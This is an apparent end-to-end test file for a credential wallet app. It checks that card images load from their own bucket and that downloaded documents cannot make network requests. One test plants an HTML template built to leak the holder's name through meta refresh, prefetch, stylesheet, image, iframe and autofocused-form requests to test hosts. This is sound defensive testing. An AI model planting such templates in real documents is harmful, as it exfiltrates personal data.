import { bucketUrl, myanmarMobile, serveCardBucket, setUpE2EFile, waitForRoute } from './harness';
import { downloadedDocument, signedInWithCredential } from './walletSteps';

const DEMO = myanmarMobile('9790000091');
const PIN = '864203';

const e2e = setUpE2EFile({ demoNumbers: [DEMO.phone] });

describe('what the wallet page may reach', () => {
  it('shows a card picture from a bucket on an address of its own', async () => {
    const bucket = await serveCardBucket();
    try {
      const { page } = await e2e.openWallet();
      const credentialId = await signedInWithCredential(page, e2e.agency, DEMO, PIN);
      // The picture shows once it has arrived: the card's background then names the bucket.
      await page.waitForFunction(
        (args) => {
          const base = args[1];
          const card = document.querySelector(args[0]);
          if (!card) return false;
          const drawn = card.querySelectorAll('*');
          for (let i = 0; i < drawn.length; i++) {
            const style = (drawn[i] as HTMLElement).style;
            if (style && style.backgroundImage.indexOf(base) >= 0) return true;
          }
          return false;
        },
        [`[data-testid="credentials.card.${credentialId}.background"]`, bucketUrl()] as const,
        { timeout: 20_000 },
      );
      expect(bucket.requests.filter((path) => path.startsWith('/cards/')).length).toBeGreaterThan(
        0,
      );
    } finally {
      await bucket.close();
    }
  });

  it('lays the document out without a single request, whatever the template tries', async () => {
    const bucket = await serveCardBucket();
    try {
      const { page, context } = await e2e.openWallet();
      const credentialId = await signedInWithCredential(page, e2e.agency, DEMO, PIN);
      // Origins the wallet page itself may reach: only the document's own policy stops these.
      const agency = e2e.agency.url;
      const trap = (what: string) => `${bucketUrl()}/leak-${what}.png?name={placeholder_Full_Name}`;
      const hostile = `<!DOCTYPE html><html><head>
<meta http-equiv="refresh" content="1;url=${agency}/health?leak=refresh">
<link rel="prefetch" href="${trap('prefetch')}">
<link rel="stylesheet" href="${agency}/health?leak=stylesheet">
<style>@import url('${agency}/health?leak=import');
body { background: url('${trap('background')}'); }</style>
</head><body>
<img src="${trap('image')}" alt="">
<input type="image" src="${trap('input')}" alt="">
<iframe src="${agency}/health?leak=frame"></iframe>
<form action="${agency}/health" method="get"><input name="leak" value="{placeholder_Full_Name}"><button autofocus>Send</button></form>
<p>Holder: {placeholder_Full_Name}</p>
</body></html>`;
      for (const name of await e2e.agency.context.templates.names()) {
        await e2e.agency.context.templates.put(name, hostile);
      }
      const answered: string[] = [];
      context.on('response', (response) => {
        if (response.url().includes('leak')) answered.push(response.url());
      });

      await page.getByTestId(`credentials.card.${credentialId}`).click();
      await waitForRoute(page, 'CredDetailScreen');
      const document = await downloadedDocument(page);
      expect(document).toContain('Holder: Aung Aung');
      // Long enough for the page's refresh to have come due.
      await page.waitForTimeout(2_000);
      expect({
        answered,
        bucket: bucket.requests.filter((path) => path.includes('leak')),
      }).toEqual({ answered: [], bucket: [] });
    } finally {
      await bucket.close();
    }
  });
});
